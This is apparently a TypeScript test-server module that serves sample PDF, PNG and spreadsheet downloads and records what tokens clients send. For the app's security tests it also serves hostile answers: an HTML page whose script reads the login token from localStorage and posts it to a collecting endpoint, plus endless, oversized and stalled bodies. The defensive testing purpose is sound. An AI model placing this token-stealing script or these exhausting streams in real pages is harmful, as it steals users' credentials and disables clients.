/**
 * Downloadable files for the app's two download forms: the plain one, which must carry
 * the contract type in its query ("typeEnum=DOWNLOAD_CONTRACT"), and the authorized one,
 * which refuses a request without a valid token. A third path serves the same files to
 * anyone and records the `Authorization` it was sent, so that tests can tell what a host
 * outside the platform received.
 *
 * Hostile and broken answers for the download tests, on the same open footing (any name):
 * `/files/hostile/:name` an HTML page that, run at the app's origin, would send the stored
 * login to `/files/__stolen`; `/files/endless/:name` a body without length or end;
 * `/files/oversized/:name` a body that announces a terabyte; `/files/stall/:name` half of a
 * real file, then nothing, with the connection held open.
 */
import type { ServerResponse } from 'node:http';
import { json, type Router, type SimRequest, type SimResponse } from './http';
import type { SimContext } from './gateway/context';
import { authenticate } from './gateway/state';
import { workbook } from './xlsx';

/**
 * A small valid PDF document of two A6 pages with a line of text each (Helvetica, one of the
 * standard fonts, so nothing is embedded), its cross-reference table at the exact offsets.
 */
export function samplePdf(): Buffer {
  const pages = ['Sample document - page 1', 'Sample document - page 2'];
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    `<< /Type /Pages /Kids [${pages.map((_, i) => `${4 + i * 2} 0 R`).join(' ')}] /Count ${pages.length} >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica /Encoding /WinAnsiEncoding >>',
  ];
  pages.forEach((line, i) => {
    const content = `BT /F1 14 Tf 24 380 Td (${line}) Tj ET`;
    objects.push(
      `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 298 420] /Resources << /Font << /F1 3 0 R >> >> /Contents ${5 + i * 2} 0 R >>`,
      `<< /Length ${Buffer.byteLength(content)} >>\nstream\n${content}\nendstream`,
    );
  });
  let text = '%PDF-1.4\n';
  const offsets = objects.map((body, i) => {
    const at = Buffer.byteLength(text);
    text += `${i + 1} 0 obj\n${body}\nendobj\n`;
    return at;
  });
  const xref = Buffer.byteLength(text);
  text += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  text += offsets.map((at) => `${String(at).padStart(10, '0')} 00000 n \n`).join('');
  text += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(text, 'latin1');
}

const PDF = samplePdf();

// a 1×1 transparent PNG
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==',
  'base64',
);

/** A real workbook of the platform's exports: a work-hours sheet titled with the file's name. */
export function spreadsheet(name: string): Buffer {
  return workbook('工时', [
    [name],
    ['车辆', '日期', '工时（小时）'],
    ['挖掘机 XE60', '2024-05-06', 7.5],
    ['装载机 LW300', '2024-05-06', 8],
    ['压路机 XS123', '2024-05-07', 6],
  ]);
}

const TYPES: Readonly<Record<string, string>> = {
  pdf: 'application/pdf',
  png: 'image/png',
  xlsx: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
};

/** The bytes and type of a file by its name's extension; undefined for other names. */
export function fileFor(name: string): { body: Buffer; type: string } | undefined {
  const extension = name.slice(name.lastIndexOf('.') + 1).toLowerCase();
  const type = TYPES[extension];
  if (!type) return undefined;
  const body = extension === 'pdf' ? PDF : extension === 'png' ? PNG : spreadsheet(name);
  return { body, type };
}

function served(name: string): SimResponse {
  const file = fileFor(name);
  if (!file) return json({ error: `no such file ${name}` }, 404);
  return {
    status: 200,
    headers: { 'content-type': file.type, 'content-length': String(file.body.length) },
    body: file.body,
  };
}

/**
 * The app appends "&typeEnum=…" to the address it is given, so an address without a query
 * arrives with it in its last path part: both forms count.
 */
function plainParts(request: SimRequest): { name: string; typeEnum: string | null } {
  const [name, ...rest] = request.params.name.split('&');
  const inPath = new URLSearchParams(rest.join('&')).get('typeEnum');
  return { name, typeEnum: request.url.searchParams.get('typeEnum') ?? inPath };
}

export interface FilesService {
  /** The `Authorization` of each request to the open path (null when none). */
  received: Array<{ path: string; authorization: string | null }>;
  /** What the hostile page sent home: the origin it ran at and the login it read. */
  stolen: Array<{ origin: string; token: string | null }>;
}

export function createFilesService(): FilesService {
  return { received: [], stolen: [] };
}

/** The attacker's page: read the login from the storage of wherever it runs, send it home. */
export function hostilePage(home: string): string {
  return `<!doctype html><html><head><title>report</title><script>
var token = null;
try { token = localStorage.getItem('TOKEN_KEY'); } catch (e) {}
fetch(${JSON.stringify(home)}, { method: 'POST', mode: 'no-cors',
  body: JSON.stringify({ origin: location.origin, token: token }) });
</script></head><body>report</body></html>`;
}

const PIECE = Buffer.alloc(64 * 1024, 0x30);

/** Writes pieces as fast as the client takes them, for ever. */
function endless(response: ServerResponse): void {
  const pump = () => {
    while (!response.destroyed && response.write(PIECE));
    if (!response.destroyed) response.once('drain', pump);
  };
  pump();
}

export function mountFiles(router: Router, context: SimContext, files: FilesService): Router {
  return router
    .get('/files/contract/:name', (request) => {
      const { name, typeEnum } = plainParts(request);
      if (typeEnum !== 'DOWNLOAD_CONTRACT') return json({ error: 'typeEnum missing' }, 400);
      return served(name);
    })
    .get('/files/export/:name', (request) => {
      const header = request.headers.authorization;
      const auth = authenticate(context.state, Array.isArray(header) ? header[0] : header);
      if (!auth.ok) return json({ error: 'login required' }, 401);
      return served(request.params.name);
    })
    .get('/files/open/:name', (request) => {
      const header = request.headers.authorization;
      files.received.push({
        path: request.url.pathname,
        authorization: (Array.isArray(header) ? header[0] : header) ?? null,
      });
      return served(request.params.name);
    })
    .get('/files/hostile/:name', (request) => ({
      status: 200,
      headers: { 'content-type': 'text/html; charset=utf-8' },
      body: hostilePage(`${request.url.origin}/files/__stolen`),
    }))
    .get('/files/endless/:name', () => ({
      status: 200,
      headers: { 'content-type': 'application/octet-stream' },
      stream: endless,
    }))
    .get('/files/oversized/:name', () => ({
      status: 200,
      headers: { 'content-type': 'application/octet-stream', 'content-length': String(1024 ** 4) },
      stream: endless,
    }))
    .get('/files/stall/:name', (request) => {
      const file = fileFor(request.params.name);
      if (!file) return json({ error: `no such file ${request.params.name}` }, 404);
      return {
        status: 200,
        headers: { 'content-type': file.type, 'content-length': String(file.body.length) },
        stream: (response) => response.write(file.body.subarray(0, file.body.length >> 1)),
      };
    })
    .post('/files/__stolen', (request) => {
      try {
        const sent = JSON.parse(request.body.toString('utf8')) as {
          origin?: unknown;
          token?: unknown;
        };
        files.stolen.push({
          origin: String(sent.origin),
          token: typeof sent.token === 'string' ? sent.token : null,
        });
      } catch {
        files.stolen.push({ origin: 'unreadable', token: null });
      }
      return json({ ok: true });
    })
    .get('/files/__stolen', () => json({ stolen: files.stolen }))
    .get('/files/__received', () => json({ requests: files.received }))
    .post('/files/__reset', () => {
      files.received.length = 0;
      files.stolen.length = 0;
      return json({ ok: true });
    });
}
